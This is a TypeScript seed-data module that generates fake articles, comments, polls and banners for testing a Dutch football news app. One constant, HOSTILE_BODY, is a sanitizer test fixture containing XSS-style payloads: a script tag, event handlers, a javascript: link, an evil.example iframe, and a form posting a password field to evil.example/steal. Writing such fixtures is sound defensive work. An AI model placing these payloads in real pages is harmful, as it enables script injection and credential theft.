import {
  ORIGIN_MARK,
  type ArticleRecord,
  type Author,
  type BannerRecord,
  type CommentRecord,
  type ContentData,
  type ContentPageRecord,
  type FeatureSet,
  type PollRecord,
  type ProgramRecord,
  type SeedUser,
  type VideoRecord,
  type Vote,
} from './model';
import {
  CLUBS,
  COMMENTS,
  escapeHtml,
  FANS,
  INTROS,
  MODERATOR_COMMENTS,
  NEWS_LABELS,
  NEWS_TITLES,
  PLAYERS,
  PUNDITS,
  QUOTES,
  REPLIES,
  SENTENCES,
  slugify,
  SOURCES,
  VIDEO_LABELS,
  VIDEO_TITLES,
  WEEKDAYS,
  type Cast,
} from './seed-text';

/** Accounts that can sign in; the identity stand-in shares them. */
export const SEED_USERS: readonly SeedUser[] = [
  {
    uid: 'user-anna',
    firstName: 'Anna',
    lastName: 'de Vries',
    email: 'anna@kovalo.example',
    photo: 'user-anna.svg',
  },
  {
    uid: 'user-bram',
    firstName: 'Bram',
    lastName: 'Jansen',
    email: 'bram@kovalo.example',
    photo: 'user-bram.svg',
  },
  {
    uid: 'user-sanne',
    firstName: 'Sanne',
    lastName: 'Bakker',
    email: 'sanne@kovalo.example',
    photo: 'user-sanne.svg',
  },
];

export const MODERATOR_ID = 'moderator-kovalo';

export const VIDEO_HOST = 'https://player.kovalo.example';

/** Articles with a purpose in tests; the rest of the seed is generated around them. */
export const FIXTURES = {
  manyComments: 'klassieker-zorgt-voor-storm-aan-reacties',
  polls: 'stem-mee-moet-de-var-blijven',
  hideComments: 'officieel-het-speelschema-is-bekend',
  hideDate: 'column-de-druk-van-de-top',
  embed: 'nieuwe-aanwinst-in-beeld',
  exactlyOnePage: 'vijfentwintig-meningen-over-de-nieuwe-spits',
  noComments: 'jeugdopleiding-levert-weer-een-talent-af',
  closedPolls: 'speler-van-de-week-de-uitslag',
  noImage: 'kort-nieuws-uit-de-eredivisie',
  hostile: 'lezersbrief-met-een-luchtje',
  short: 'kort-en-krachtig',
} as const;

/** A body with everything a cleaner has to take out, beside an allowed embed and a link card. */
export const HOSTILE_BODY = [
  '<p>Een lezer stuurde ons deze brief.</p>',
  '<script>window.__hostileScript = true;</script>',
  '<p><img src="x" onerror="window.__hostileHandler = true" alt="kapot"></p>',
  '<p onclick="window.__hostileHandler = true">Tik hier.</p>',
  '<p><a href="javascript:window.__hostileLink = true">Klik hier</a></p>',
  '<form action="https://evil.example/steal" method="post"><input name="pw"><button>Verstuur</button></form>',
  '<div><iframe src="https://evil.example/frame" title="Vreemd"></iframe></div>',
  `<div><iframe src="${VIDEO_HOST}/embed/kovalo-999" title="Video" allowfullscreen></iframe></div>`,
  '<a class="embedly-card" href="https://www.kovalo.example/voetbal/ajax">De clubpagina</a>',
].join('\n');

export const PROGRAM_KEYS = [
  'kovalo-vandaag',
  'article-talk',
  'de-derde-helft',
  'tactiekbord',
  'ko-classics',
] as const;

const HOUR = 3_600_000;
const MINUTE = 60_000;
const ARTICLE_COUNT = 195;

/** A small seeded generator (mulberry32), so every reset gives the same content. */
function random(seed: number) {
  let state = seed >>> 0;
  const next = (): number => {
    state = (state + 0x6d2b79f5) >>> 0;
    let t = state;
    t = Math.imul(t ^ (t >>> 15), t | 1);
    t ^= t + Math.imul(t ^ (t >>> 7), t | 61);
    return ((t ^ (t >>> 14)) >>> 0) / 4294967296;
  };
  return {
    next,
    int: (min: number, max: number) => min + Math.floor(next() * (max - min + 1)),
    pick: <T>(items: readonly T[]): T => items[Math.floor(next() * items.length)],
    chance: (p: number) => next() < p,
    shuffle: <T>(items: T[]): T[] => {
      for (let i = items.length - 1; i > 0; i--) {
        const j = Math.floor(next() * (i + 1));
        [items[i], items[j]] = [items[j], items[i]];
      }
      return items;
    },
  };
}

type Random = ReturnType<typeof random>;

function cast(rng: Random): Cast {
  const club = rng.pick(CLUBS);
  let club2 = rng.pick(CLUBS);
  while (club2 === club) club2 = rng.pick(CLUBS);
  const pundit = rng.pick(PUNDITS);
  let pundit2 = rng.pick(PUNDITS);
  while (pundit2 === pundit) pundit2 = rng.pick(PUNDITS);
  return { club, club2, player: rng.pick(PLAYERS), pundit, pundit2, day: rng.pick(WEEKDAYS) };
}

function paragraph(rng: Random, c: Cast, sentences = 3): string {
  const picked = rng.shuffle([...SENTENCES]).slice(0, sentences);
  return `<p>${escapeHtml(picked.map((line) => line(c)).join(' '))}</p>`;
}

function newsBody(rng: Random, c: Cast, n: number, embedVideo?: string): string {
  const speaker = rng.chance(0.5) ? c.player : `de trainer van ${c.club}`;
  const parts = [
    paragraph(rng, c),
    paragraph(rng, c, 2),
    `<blockquote><p>${escapeHtml(rng.pick(QUOTES)(c))}</p></blockquote>`,
    `<p>Dat zei ${escapeHtml(speaker)} na afloop tegen de verslaggevers.</p>`,
    `<figure><img src="${ORIGIN_MARK}/images/body-${n}.svg" alt="${escapeHtml(c.club)} in actie"><figcaption>Foto: Kovalo</figcaption></figure>`,
    paragraph(rng, c),
    `<p>Meer achtergrond lees je op <a href="https://www.kovalo.example/voetbal/${slugify(c.club)}">de clubpagina van ${escapeHtml(c.club)}</a>.</p>`,
  ];
  if (embedVideo) {
    parts.splice(
      2,
      0,
      `<div><iframe src="${VIDEO_HOST}/embed/${embedVideo}" title="Video" allowfullscreen></iframe></div>`,
    );
  }
  return parts.join('\n');
}

interface ArticlePlan {
  slug?: string;
  title?: string;
  intro?: string;
  type: 'NEWS_ITEM' | 'VIDEO_FRAGMENT';
  hideComments?: boolean;
  hideDatePublished?: boolean;
  noImage?: boolean;
  embed?: boolean;
  /** Fields that replace the drawn ones, leaving the random draws as they are. */
  replace?: Partial<ArticleRecord>;
}

function plans(): ArticlePlan[] {
  const list: ArticlePlan[] = [];
  for (let i = 0; i < ARTICLE_COUNT; i++) {
    list.push({ type: i % 3 === 1 ? 'VIDEO_FRAGMENT' : 'NEWS_ITEM' });
  }
  const fixed: Record<number, ArticlePlan> = {
    0: {
      type: 'NEWS_ITEM',
      slug: FIXTURES.manyComments,
      title: 'Klassieker zorgt voor storm aan reacties: wat vond jij?',
      intro:
        'Na de klassieker van zondag stroomden de reacties binnen. Praat mee onder dit artikel.',
    },
    2: {
      type: 'NEWS_ITEM',
      slug: FIXTURES.polls,
      title: 'Stem mee: moet de VAR blijven?',
      intro: 'Weer een weekend vol discussie over de videoscheidsrechter. Wat vind jij?',
    },
    3: {
      type: 'NEWS_ITEM',
      slug: FIXTURES.hideComments,
      title: 'Officieel: het speelschema is bekend',
      hideComments: true,
    },
    5: {
      type: 'NEWS_ITEM',
      slug: FIXTURES.hideDate,
      title: 'Column: de druk van de top',
      hideDatePublished: true,
    },
    6: {
      type: 'NEWS_ITEM',
      slug: FIXTURES.embed,
      title: 'Nieuwe aanwinst in beeld: bekijk zijn eerste training',
      intro: 'De nieuwe spits trainde vandaag voor het eerst mee. Bekijk de beelden hieronder.',
      embed: true,
    },
    8: {
      type: 'NEWS_ITEM',
      slug: FIXTURES.exactlyOnePage,
      title: 'Vijfentwintig meningen over de nieuwe spits',
    },
    9: {
      type: 'NEWS_ITEM',
      slug: FIXTURES.noComments,
      title: 'Jeugdopleiding levert weer een talent af',
    },
    11: {
      type: 'NEWS_ITEM',
      slug: FIXTURES.closedPolls,
      title: 'Speler van de week: de uitslag',
      intro: 'De stemming is gesloten. Dit zijn de uitslagen van de afgelopen week.',
    },
    12: {
      type: 'NEWS_ITEM',
      slug: FIXTURES.noImage,
      title: 'Kort nieuws uit de Eredivisie',
      noImage: true,
    },
    14: {
      type: 'NEWS_ITEM',
      replace: {
        slug: FIXTURES.hostile,
        title: 'Lezersbrief met een luchtje',
        intro: 'Een brief van een lezer, zoals hij binnenkwam.',
        content: HOSTILE_BODY,
        hideComments: false,
        hideDatePublished: false,
      },
    },
    15: {
      type: 'NEWS_ITEM',
      replace: {
        slug: FIXTURES.short,
        title: 'Kort en krachtig',
        intro: '',
        content: '<p>Meer is er niet.</p>',
        hideComments: false,
        hideDatePublished: false,
      },
    },
  };
  for (const [index, plan] of Object.entries(fixed)) list[Number(index)] = plan;
  return list;
}

const PROGRAMS: ProgramRecord[] = [
  {
    key: 'kovalo-vandaag',
    name: 'Kovalo Vandaag',
    description: 'Elke werkdag het voetbalnieuws van de dag, met gasten aan tafel.',
    logo: 'logo-kovalo-vandaag.svg',
    image: 'program-kovalo-vandaag.svg',
    filters: [
      { label: 'Afleveringen', tagId: 'tag-kovalo-vandaag-afleveringen' },
      { label: 'Fragmenten', tagId: 'tag-kovalo-vandaag-fragmenten' },
      { label: 'Interviews', tagId: 'tag-kovalo-vandaag-interviews' },
    ],
  },
  {
    key: 'article-talk',
    name: 'Article Talk',
    description: 'De redactie bespreekt de opvallendste artikelen van de week, met de schrijvers.',
    logo: 'logo-article-talk.svg',
    image: 'program-article-talk.svg',
    filters: [
      { label: 'Afleveringen', tagId: 'tag-article-talk-afleveringen' },
      { label: 'Columns', tagId: 'tag-article-talk-columns' },
    ],
  },
  {
    key: 'de-derde-helft',
    name: 'De Derde Helft',
    description: 'Supporters, oud-spelers en trainers over alles na het laatste fluitsignaal.',
    logo: 'logo-de-derde-helft.svg',
    image: 'program-de-derde-helft.svg',
    filters: [
      { label: 'Afleveringen', tagId: 'tag-de-derde-helft-afleveringen' },
      { label: 'Fragmenten', tagId: 'tag-de-derde-helft-fragmenten' },
      { label: 'Supporters', tagId: 'tag-de-derde-helft-supporters' },
    ],
  },
  {
    key: 'tactiekbord',
    name: 'Het Tactiekbord',
    description: 'Met de stift over het bord: zo werd de wedstrijd gewonnen of verloren.',
    logo: 'logo-tactiekbord.svg',
    image: 'program-tactiekbord.svg',
    filters: [
      { label: 'Analyses', tagId: 'tag-tactiekbord-analyses' },
      { label: 'Fragmenten', tagId: 'tag-tactiekbord-fragmenten' },
    ],
  },
  {
    key: 'ko-classics',
    name: 'KO Classics',
    description: 'Legendarische uitzendingen en wedstrijden uit het archief.',
    logo: 'logo-ko-classics.svg',
    image: 'program-ko-classics.svg',
    filters: [
      { label: 'Jaren 90', tagId: 'tag-ko-classics-jaren-90' },
      { label: 'Legendes', tagId: 'tag-ko-classics-legendes' },
    ],
  },
];

/** How many of the video fragments each programme gets; null: no programme. */
const PROGRAM_SHARE: [string | null, number][] = [
  ['article-talk', 24],
  ['kovalo-vandaag', 14],
  ['de-derde-helft', 10],
  ['tactiekbord', 8],
  ['ko-classics', 5],
  [null, 4],
];

function videoTags(rng: Random, program: ProgramRecord | undefined, full: boolean): string[] {
  if (!program) return [];
  const [first, ...rest] = program.filters;
  if (program.key === 'ko-classics') return [first.tagId];
  if (full) return [first.tagId];
  return rng.chance(0.2) ? [] : [rng.pick(rest).tagId];
}

function buildArticles(rng: Random, now: number): ArticleRecord[] {
  const programOrder = rng.shuffle(
    PROGRAM_SHARE.flatMap(([key, count]) => Array<string | null>(count).fill(key)),
  );
  let videoNumber = 0;
  return plans().map((plan, index) => {
    const c = cast(rng);
    const date = new Date(now - 20 * MINUTE - index * 5 * HOUR - rng.int(0, 50) * MINUTE);
    const datePublished = date.toISOString();
    const number = index + 1;
    // Fixtures take only what their plan says; the draws happen anyway to keep the sequence.
    const hideComments = rng.chance(0.04);
    const hideDatePublished = rng.chance(0.04);
    const base = {
      datePublished,
      hideComments: plan.hideComments ?? (plan.slug ? false : hideComments),
      hideDatePublished: plan.hideDatePublished ?? (plan.slug ? false : hideDatePublished),
      source: rng.pick(SOURCES),
      viewCount: rng.int(80, 25_000),
    };
    if (plan.type === 'NEWS_ITEM') {
      const title = plan.title ?? rng.pick(NEWS_TITLES)(c);
      const intro = rng.pick(INTROS)(c);
      const embed = plan.embed ? `kovalo-${String(900 + number)}` : undefined;
      const record = {
        ...base,
        slug: plan.slug ?? `${slugify(title, 56)}-${number}`,
        title,
        intro: plan.intro ?? intro,
        content: newsBody(rng, c, number, embed),
        contentType: 'NEWS_ITEM',
        image: plan.noImage ? null : `news-${number}.svg`,
        label: rng.pick(NEWS_LABELS),
        video: null,
        program: null,
        tags: [],
      } satisfies ArticleRecord;
      return plan.replace ? { ...record, ...plan.replace } : record;
    }
    const programKey = programOrder[videoNumber++] ?? null;
    const program = PROGRAMS.find((p) => p.key === programKey);
    const full = program ? rng.chance(0.35) : false;
    const title = rng.pick(VIDEO_TITLES)(c);
    const id = `kovalo-${String(videoNumber).padStart(3, '0')}`;
    const video: VideoRecord = {
      id,
      slug: `video-${id}`,
      embedUrl: `${VIDEO_HOST}/embed/${id}`,
      duration: full ? rng.int(1_800, 3_600) : rng.int(45, 420),
      thumbnail: `video-${number}.svg`,
      videoType: full ? 'FULL' : 'CLIP',
    };
    return {
      ...base,
      slug: `${slugify(title, 56)}-${number}`,
      title,
      intro: rng.pick(INTROS)(c),
      content: paragraph(rng, c, 2),
      contentType: 'VIDEO_FRAGMENT',
      image: video.thumbnail,
      label: rng.pick(VIDEO_LABELS),
      video,
      program: programKey,
      tags: videoTags(rng, program, full),
    } satisfies ArticleRecord;
  });
}

function buildAuthors(): Map<string, Author> {
  const authors = new Map<string, Author>();
  for (const user of SEED_USERS) {
    authors.set(user.uid, {
      id: user.uid,
      name: `${user.firstName} ${user.lastName}`,
      photo: user.photo,
      moderator: false,
    });
  }
  for (const fan of FANS) {
    authors.set(fan.id, {
      id: fan.id,
      name: fan.name,
      photo: fan.photo ? `user-${fan.id}.svg` : null,
      moderator: false,
    });
  }
  authors.set(MODERATOR_ID, {
    id: MODERATOR_ID,
    name: 'Kovalo Redactie',
    photo: 'user-moderator.svg',
    moderator: true,
  });
  return authors;
}

interface CommentPlan {
  topLevel: number;
  replies: () => number;
  moderator?: boolean;
}

function buildComments(
  rng: Random,
  articles: ArticleRecord[],
  now: number,
): { comments: Map<string, CommentRecord[]>; next: number } {
  const comments = new Map<string, CommentRecord[]>();
  let next = 1;
  const fans = FANS.map((fan) => fan.id);
  const users = SEED_USERS.map((user) => user.uid);

  const make = (
    stream: string,
    parent: string | null,
    author: string,
    text: string,
    time: number,
  ): CommentRecord => ({
    id: `comment-${next++}`,
    stream,
    parent,
    author,
    text,
    time: new Date(time).toISOString(),
    baseVotes: rng.chance(0.2) ? rng.int(-4, 0) : rng.int(0, 45),
    votes: new Map<string, Vote>(),
    replies: [],
  });

  const plan = (article: ArticleRecord): CommentPlan | undefined => {
    switch (article.slug) {
      case FIXTURES.manyComments:
        return {
          topLevel: 40,
          replies: () => (rng.chance(0.4) ? rng.int(1, 4) : 0),
          moderator: true,
        };
      case FIXTURES.exactlyOnePage:
        return { topLevel: 25, replies: () => (rng.chance(0.3) ? 1 : 0), moderator: true };
      case FIXTURES.noComments:
        return undefined;
      default:
        if (article.hideComments || !rng.chance(0.6)) return undefined;
        return { topLevel: rng.int(1, 12), replies: () => (rng.chance(0.5) ? rng.int(1, 3) : 0) };
    }
  };

  for (const article of articles) {
    const shape = plan(article);
    if (!shape) continue;
    const published = Date.parse(article.datePublished);
    const end = Math.min(now - MINUTE, published + 3 * 24 * HOUR);
    const span = Math.max(end - published, MINUTE);
    const times = Array.from(
      { length: shape.topLevel },
      (_, i) => published + Math.round((span * (i + 1)) / (shape.topLevel + 1)),
    );
    const list: CommentRecord[] = [];
    times.forEach((time, i) => {
      const author = shape.moderator && i % 12 === 5 ? MODERATOR_ID : rng.pick(fans);
      const text = author === MODERATOR_ID ? rng.pick(MODERATOR_COMMENTS) : rng.pick(COMMENTS);
      const comment = make(article.slug, null, author, text, time);
      const replyCount = shape.replies();
      for (let r = 0; r < replyCount; r++) {
        const replyTime = Math.min(time + (r + 1) * 7 * MINUTE, now - MINUTE);
        comment.replies.push(
          make(article.slug, comment.id, rng.pick(fans), rng.pick(REPLIES), replyTime),
        );
      }
      list.push(comment);
    });
    comments.set(article.slug, list.reverse());
  }

  // Comments and votes of the accounts, so a signed-in user finds their own.
  const manyComments = comments.get(FIXTURES.manyComments) ?? [];
  const [anna, bram, sanne] = users;
  const annasComment = manyComments[2];
  annasComment.author = anna;
  annasComment.text = 'Ik was erbij in het stadion, wat een sfeer! Dit vergeet ik nooit meer.';
  annasComment.replies.push(
    make(
      FIXTURES.manyComments,
      annasComment.id,
      bram,
      'Ik zat twee vakken verderop!',
      now - 2 * MINUTE,
    ),
  );
  annasComment.votes.set(bram, 'POSITIVE');
  annasComment.votes.set(sanne, 'POSITIVE');
  manyComments[4].votes.set(anna, 'NEGATIVE');
  manyComments[6].votes.set(anna, 'POSITIVE');
  manyComments[7].author = bram;
  const withReplies = manyComments.find((c) => c.replies.length > 0 && c.author !== anna);
  withReplies?.replies.push(
    make(
      FIXTURES.manyComments,
      withReplies.id,
      anna,
      'Daar zit wel wat in, eerlijk gezegd.',
      now - MINUTE,
    ),
  );
  return { comments, next };
}

function poll(
  id: string,
  article: string,
  title: string,
  description: string,
  state: { open: boolean; useOpen: boolean },
  options: [string, number][],
): PollRecord {
  return {
    id,
    article,
    title,
    description,
    ...state,
    options: options.map(([optionTitle, voteCount], i) => ({
      id: `${id}-option-${i + 1}`,
      title: optionTitle,
      voteCount,
    })),
  };
}

function buildPolls(rng: Random, articles: ArticleRecord[]): PollRecord[] {
  const open = { open: true, useOpen: false };
  const polls = [
    poll(
      'poll-var',
      FIXTURES.polls,
      'Moet de VAR blijven?',
      'Na weer een weekend vol discussie: wat vind jij?',
      open,
      [
        ['Ja', 171],
        ['Nee', 29],
      ],
    ),
    poll('poll-topscorer', FIXTURES.polls, 'Wie wordt topscorer van de Eredivisie?', '', open, [
      ['Daan Verhoeven', 0],
      ['Milan de Boer', 0],
      ['Noah Smit', 0],
    ]),
    poll(
      'poll-speler-van-de-week',
      FIXTURES.polls,
      'Speler van de week',
      'Stem op de speler van de week. De uitslag maken we zondag bekend in de uitzending.',
      { open: true, useOpen: true },
      [
        ['Jesse Koster', 12],
        ['Luuk Hendriks', 30],
        ['Sem Mulder', 8],
      ],
    ),
    poll(
      'poll-goal-van-de-maand',
      FIXTURES.closedPolls,
      'Doelpunt van de maand',
      'Deze stemming is gesloten.',
      { open: false, useOpen: false },
      [
        ['Omhaal van Ruben Visser', 54],
        ['Vrije trap van Kai Meijer', 33],
        ['Solo van Jayden Bos', 13],
      ],
    ),
    poll(
      'poll-speler-van-vorige-week',
      FIXTURES.closedPolls,
      'Speler van vorige week',
      'De stemming is gesloten: dit is de uitslag.',
      { open: false, useOpen: true },
      [
        ['Finn de Graaf', 88],
        ['Mees Willems', 41],
        ['Olivier Dekker', 19],
        ['Thijs van Dam', 2],
      ],
    ),
  ];
  const questions: [string, string[]][] = [
    ['Wie wint de topper van zondag?', ['Thuisploeg', 'Gelijkspel', 'Uitploeg']],
    ['Moet de trainer blijven?', ['Ja', 'Nee']],
    ['Is dit de transfer van de zomer?', ['Zeker', 'Misschien', 'Geen sprake van']],
    ['Wie wordt kampioen?', ['Ajax', 'PSV', 'Feyenoord', 'AZ']],
  ];
  const candidates = articles.filter(
    (a) => a.contentType === 'NEWS_ITEM' && !Object.values(FIXTURES).includes(a.slug as never),
  );
  for (let i = 0; i < 10; i++) {
    const article = candidates[4 + i * 7];
    const [title, answers] = rng.pick(questions);
    polls.push(
      poll(
        `poll-${i + 1}`,
        article.slug,
        title,
        '',
        open,
        answers.map((answer) => [answer, rng.int(0, 300)]),
      ),
    );
  }
  return polls;
}

const BANNERS: BannerRecord[] = [
  {
    title: 'Kovalo Live: de nabeschouwing',
    url: 'https://live.kovalo.example/stream/nabeschouwing',
    image: 'banner-live.svg',
    showOffsetMs: -HOUR,
    hideOffsetMs: 3 * HOUR,
  },
  {
    title: 'Kovalo Extra',
    url: 'https://live.kovalo.example/stream/extra',
    image: null,
    showOffsetMs: -HOUR / 2,
    hideOffsetMs: 2 * HOUR,
  },
  {
    title: 'Kovalo Vandaag: vanavond live',
    url: 'https://live.kovalo.example/stream/vandaag',
    image: 'banner-vandaag.svg',
    showOffsetMs: 6 * HOUR,
    hideOffsetMs: 8 * HOUR,
  },
  {
    title: 'Kovalo Vandaag van gisteren',
    url: 'https://live.kovalo.example/stream/gisteren',
    image: 'banner-gisteren.svg',
    showOffsetMs: -26 * HOUR,
    hideOffsetMs: -24 * HOUR,
  },
  {
    title: 'Kovalo Weekend',
    url: 'https://live.kovalo.example/stream/weekend',
    image: 'banner-weekend.svg',
    showOffsetMs: 30 * HOUR,
    hideOffsetMs: 32 * HOUR,
  },
];

const PAGES: ContentPageRecord[] = [
  {
    title: 'Over Kovalo',
    header: 'Over de app',
    body:
      '<p>Kovalo is de voetbaltalkshow van Nederland. In deze app vind je het laatste nieuws, ' +
      'alle uitzendingen en fragmenten, en praat je mee met andere fans.</p>' +
      '<p>Vragen of tips? Mail ons via <a href="mailto:app@kovalo.example">app@kovalo.example</a>.</p>',
    type: 'INTERNAL',
    url: null,
    route: 'about',
    footer: '<p>Kovalo is een uitgave van Kovalo Media. Alle rechten voorbehouden.</p>',
  },
  {
    title: 'Veelgestelde vragen',
    header: null,
    body: null,
    type: 'EXTERNAL',
    url: 'https://www.kovalo.example/faq',
    route: null,
    footer: null,
  },
  {
    title: 'Tip de redactie',
    header: null,
    body: null,
    type: 'EXTERNAL',
    url: 'mailto:tips@kovalo.example',
    route: null,
    footer: null,
  },
  {
    title: 'Cookiebeleid',
    header: null,
    body: null,
    type: 'EXTERNAL',
    url: 'https://www.kovalo.example/cookiebeleid',
    route: null,
    footer: null,
  },
  {
    title: 'Contactformulier',
    header: 'Neem contact op',
    body: '<p>Dit formulier is alleen op de website beschikbaar.</p>',
    type: 'INTERNAL',
    url: null,
    route: 'contact',
    footer: null,
  },
  {
    title: 'Nieuwsbrief',
    header: null,
    body: null,
    type: 'EXTERNAL',
    url: null,
    route: null,
    footer: null,
  },
];

const FEATURE_SET: FeatureSet = {
  account: true,
  articleShare: true,
  articleComment: true,
  articleCardContent: true,
  embedly: true,
  search: true,
  showPubDateHighlighted: true,
  playerOfTheWeek: true,
  showPubDateMain: true,
  showPubDateNews: true,
  showPubDateSlider: true,
  showPubDateVideos: true,
  sponsorLogos: true,
  viewCount: true,
  parseConsentstring: true,
  viewedArticles: true,
};

/** Fresh seed content; dates are relative to `now`, everything else is the same every time. */
export function createSeed(now = Date.now()): ContentData {
  const rng = random(20_250_901);
  const articles = buildArticles(rng, now);
  const { comments, next } = buildComments(rng, articles, now);
  const news = articles.filter((a) => a.contentType === 'NEWS_ITEM' && a.image);
  const videos = articles.filter((a) => a.contentType === 'VIDEO_FRAGMENT');
  return {
    articles,
    authors: buildAuthors(),
    comments,
    flags: [],
    polls: buildPolls(rng, articles),
    programs: structuredClone(PROGRAMS),
    banners: structuredClone(BANNERS),
    pages: structuredClone(PAGES),
    featureSet: { ...FEATURE_SET },
    slider: { title: 'Net binnen bij Kovalo', slugs: videos.slice(0, 8).map((a) => a.slug) },
    mainSlugs: news.slice(0, 5).map((a) => a.slug),
    nextCommentNumber: next,
  };
}
